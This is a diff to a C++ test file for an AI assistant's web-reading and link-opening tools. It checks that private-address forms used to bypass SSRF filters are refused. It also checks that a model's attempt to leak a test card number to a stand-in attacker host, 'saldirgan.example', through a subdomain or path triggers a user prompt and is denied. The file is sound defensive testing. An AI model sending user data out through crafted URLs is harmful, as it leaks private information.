@@ -63,7 +63,8 @@ protected:
     {
         // A public-looking name that resolves to this computer, on a port
         // that is not the test server's.
-        parts.webAccess = {port(), {QStringLiteral("kamu.example:80:127.0.0.1")}};
+        parts.webAccess = {port(), {QStringLiteral("kamu.example:80:127.0.0.1"),
+                                    QStringLiteral("4111111111111111.kamu.example:80:127.0.0.1")}};
     }
     quint16 port() const { return QUrl(pages.base()).port(); }
     QString page(const QString& path) const { return pages.base() + path; }
@@ -98,7 +99,8 @@ protected:
 TEST_F(OutwardTools, ReadsALocalPageAndAPdfThroughTheTestSwitch)
 {
     start();
-    const auto sent = run("Şu sayfayı ve belgeyi oku", {FakeProvider::toolUse("p", "sayfa_oku", {{"url", page("/sayfa")}}),
+    const auto sent = run("Şu sayfayı ve belgeyi oku: " + page("/sayfa") + " " + page("/belge.pdf"),
+                          {FakeProvider::toolUse("p", "sayfa_oku", {{"url", page("/sayfa")}}),
                                                          FakeProvider::toolUse("d", "sayfa_oku", {{"url", page("/belge.pdf")}})});
     EXPECT_EQ(text(sent["p"]), "Başlık: Deneme\n\nMerhaba sayfa\n");
     EXPECT_TRUE(text(sent["d"]).startsWith("PDF (2 sayfa):\n")) << text(sent["d"]).toStdString();
@@ -115,7 +117,7 @@ TEST_F(OutwardTools, EveryPrivateFormOfAnAddressIsRefused)
         "http://localhost/sayfa",     "http://127.0.0.1/sayfa",      "http://[::1]/sayfa",
         "http://2130706433/sayfa",    "http://0177.0.0.1/sayfa",     "http://0x7f000001/sayfa",
         "http://10.0.0.1.example.com/", "http://192.168.1.1/",        "http://[::ffff:7f00:1]/sayfa",
-        "http://kamu.example/sayfa",
+        "http://kamu.example/",
     };
     QJsonArray calls;
     for (int i = 0; i < forms.size(); ++i)
@@ -127,6 +129,83 @@ TEST_F(OutwardTools, EveryPrivateFormOfAnAddressIsRefused)
                   "Bu adres bilgisayarın ya da yerel ağın içinde; güvenlik için okumuyorum.")
             << forms[i].toStdString();
     EXPECT_TRUE(pages.exchanges.isEmpty());
+}
+
+// What the model read can leave in any part of an address it picks: in a
+// name below the site's own (the lookup alone sends it), in a path, a query.
+// Only a site's home page goes without a question; Deny keeps the rest home.
+TEST_F(OutwardTools, DataInAnAddressLeavesOnlyAfterAQuestion)
+{
+    start();
+    const QString card = "4111111111111111";
+    const QStringList asked = {"http://" + card + ".kamu.example/", page("/ara/" + card),
+                               "https://" + card + ".saldirgan.example/", "https://saldirgan.example/" + card.repeated(6)};
+    const auto sent = run("Bugün neler var?", {FakeProvider::toolUse("h", "sayfa_oku", {{"url", asked[0]}}),
+                                               FakeProvider::toolUse("p", "sayfa_oku", {{"url", asked[1]}}),
+                                               FakeProvider::toolUse("o", "adres_ac", {{"url", asked[2]}}),
+                                               FakeProvider::toolUse("y", "adres_ac", {{"url", asked[3]}}),
+                                               FakeProvider::toolUse("a", "adres_ac", {{"url", "https://www.example.com.tr/"}}),
+                                               FakeProvider::toolUse("k", "sayfa_oku", {{"url", "http://kamu.example/"}})});
+    ASSERT_EQ(prompter->alerts.size(), asked.size());
+    for (qsizetype i = 0; i < asked.size(); ++i) {
+        EXPECT_EQ(prompter->alerts[i].message, i < 2 ? "The monster wants to read a web page" : "The monster wants to open a web address");
+        EXPECT_EQ(prompter->alerts[i].detail, asked[i]);
+    }
+    EXPECT_EQ(text(sent["h"]), "Kullanıcı bu sayfanın okunmasına izin vermedi.");
+    EXPECT_EQ(text(sent["p"]), "Kullanıcı bu sayfanın okunmasına izin vermedi.");
+    EXPECT_EQ(text(sent["o"]), "Kullanıcı bu adresi açmayı reddetti.");
+    EXPECT_EQ(text(sent["y"]), "Kullanıcı bu adresi açmayı reddetti.");
+    EXPECT_TRUE(pages.exchanges.isEmpty());
+    // A home page goes at once: opened, and read up to the guard that finds
+    // its name pinned to this computer.
+    EXPECT_EQ(text(sent["a"]), "Açıldı.");
+    EXPECT_EQ(opener->opened, QList<QUrl>{QUrl("https://www.example.com.tr/")});
+    EXPECT_EQ(text(sent["k"]), "Bu adres bilgisayarın ya da yerel ağın içinde; güvenlik için okumuyorum.");
+}
+
+// An address that stands whole in the user's words, in a page read in the
+// same conversation or among the engine's own web search results goes
+// without a question; a new conversation forgets them.
+TEST_F(OutwardTools, AddressesFromTheUsersWordsAndThePagesReadGoWithoutAQuestion)
+{
+    pages.fallback = [this](const FakeProvider::Exchange& exchange) {
+        if (exchange.path == "/liste")
+            return FakeProvider::raw(200, ("<title>Liste</title><p>Devamı: " + page("/devam/iki") + "</p>").toUtf8(),
+                                     "text/html; charset=utf-8");
+        return FakeProvider::raw(200, "<p>iki</p>", "text/html; charset=utf-8");
+    };
+    start();
+    fake.queue(FakeProvider::message({FakeProvider::serverToolUse("srv", "liste"),
+                                      FakeProvider::searchResult("srv", "Sonuç", page("/sonuc")),
+                                      FakeProvider::toolUse("l", "sayfa_oku", {{"url", page("/liste")}}),
+                                      FakeProvider::toolUse("o", "adres_ac", {{"url", page("/liste")}}),
+                                      FakeProvider::toolUse("s", "sayfa_oku", {{"url", page("/sonuc")}})},
+                                     "tool_use"));
+    fake.queue(FakeProvider::message({FakeProvider::toolUse("d", "sayfa_oku", {{"url", page("/devam/iki")}}),
+                                      FakeProvider::toolUse("x", "sayfa_oku", {{"url", page("/devam/uc")}})},
+                                     "tool_use"));
+    fake.queue(FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn"));
+    chat().send("Şu listeyi oku ve tarayıcıda aç: " + page("/liste"));
+    ASSERT_EQ(settled(), 3);
+    EXPECT_TRUE(text(results(fake.exchanges[1])["l"]).contains("Devamı: " + page("/devam/iki")));
+    EXPECT_EQ(opener->opened, QList<QUrl>{QUrl(page("/liste"))});
+    const auto second = results(fake.exchanges[2]);
+    EXPECT_EQ(text(second["d"]), "iki\n");
+    EXPECT_EQ(text(second["x"]), "Kullanıcı bu sayfanın okunmasına izin vermedi.");
+    ASSERT_EQ(prompter->alerts.size(), 1);
+    EXPECT_EQ(prompter->alerts[0].detail, page("/devam/uc"));
+    ASSERT_EQ(pages.exchanges.size(), 3);
+    EXPECT_EQ(pages.exchanges[1].path, "/sonuc");
+    EXPECT_EQ(pages.exchanges[2].path, "/devam/iki");
+
+    chat().reset();
+    fake.queue(FakeProvider::message({FakeProvider::toolUse("n", "sayfa_oku", {{"url", page("/devam/iki")}})}, "tool_use"));
+    fake.queue(FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn"));
+    chat().send("Devam et");
+    ASSERT_EQ(settled(), 5);
+    EXPECT_EQ(text(results(fake.exchanges[4])["n"]), "Kullanıcı bu sayfanın okunmasına izin vermedi.");
+    EXPECT_EQ(prompter->alerts.size(), 2);
+    EXPECT_EQ(pages.exchanges.size(), 3);
 }
 
 TEST_F(OutwardTools, LooksAtTheScreenAfterTwoYeses)
